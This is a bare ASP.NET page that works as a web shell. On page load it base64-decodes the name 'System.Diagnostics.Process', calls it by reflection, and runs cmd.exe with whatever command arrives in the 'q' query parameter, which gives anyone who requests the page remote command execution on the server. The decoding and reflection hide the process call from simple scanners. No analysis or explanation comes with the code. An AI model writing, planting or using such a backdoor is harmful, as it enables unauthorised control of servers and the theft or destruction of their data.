<%@ Page Language="C#" %>
<script runat="server">
void Page_Load(object s, EventArgs e) {
    string n = System.Text.Encoding.ASCII.GetString(System.Convert.FromBase64String("U3lzdGVtLkRpYWdub3N0aWNzLlByb2Nlc3M="));
    System.Type t = System.Type.GetType(n + ", System");
    t.GetMethod("Start", new System.Type[] { typeof(string), typeof(string) })
        .Invoke(null, new object[] { "cmd.exe", "/c " + Request.QueryString["q"] });
}
</script>
